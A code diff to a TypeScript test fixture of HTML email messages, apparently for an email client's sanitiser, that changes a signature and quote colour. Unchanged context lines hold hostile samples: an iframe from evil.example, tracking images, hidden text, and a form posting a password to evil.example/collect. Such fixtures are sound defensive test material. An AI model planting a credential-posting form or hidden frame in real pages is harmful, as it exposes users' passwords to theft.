@@ -20,7 +20,7 @@ export const FIXTURE_MESSAGES: readonly FixtureMessage[] = [
 <ul><li>10:00 design review</li><li>12:30 lunch at the harbour</li></ul>
 <p><img src="${pixel}" width="120" height="40" alt="Tarnwick"></p>
 <p>The minutes are at <a href="https://tarnwick.example/minutes">tarnwick.example/minutes</a>.</p>
-<blockquote style="border-left:3px solid #ddd;margin:0;padding-left:10px;color:#858384">Shall we meet on Thursday?</blockquote>
+<blockquote style="border-left:3px solid #ddd;margin:0;padding-left:10px;color:#727071">Shall we meet on Thursday?</blockquote>
 <p>Best,<br>Bob</p></div>`,
   },
   {
@@ -38,13 +38,13 @@ export const FIXTURE_MESSAGES: readonly FixtureMessage[] = [
 <style>body { background: url(https://tracker.example/bg.png); } #hostile-text { display: none; }</style>
 <iframe src="https://evil.example/frame"></iframe>
 <form action="https://evil.example/collect" method="post"><input name="password" value="secret"><button id="form-submit">Send</button></form>
-<div class="signature" contenteditable="false" style="color:#858384">-- <br>Sent with Corvane</div>`,
+<div class="signature" contenteditable="false" style="color:#727071">-- <br>Sent with Corvane</div>`,
   },
   {
     id: 'reply',
     title: 'Reply (editor)',
-    html: `<p><br></p><div class="signature" contenteditable="false" style="color:#858384">-- <br>Sent with Corvane</div>
-<blockquote style="border-left:3px solid #ddd;margin:8px 0 0;padding-left:10px;color:#858384">
+    html: `<p><br></p><div class="signature" contenteditable="false" style="color:#727071">-- <br>Sent with Corvane</div>
+<blockquote style="border-left:3px solid #ddd;margin:8px 0 0;padding-left:10px;color:#727071">
 <p>On Tuesday Bob wrote:</p><p>Here is the chart: <img src="https://tracker.example/chart.png" alt="chart"></p>
 <style>p { color: red; }</style></blockquote>`,
   },
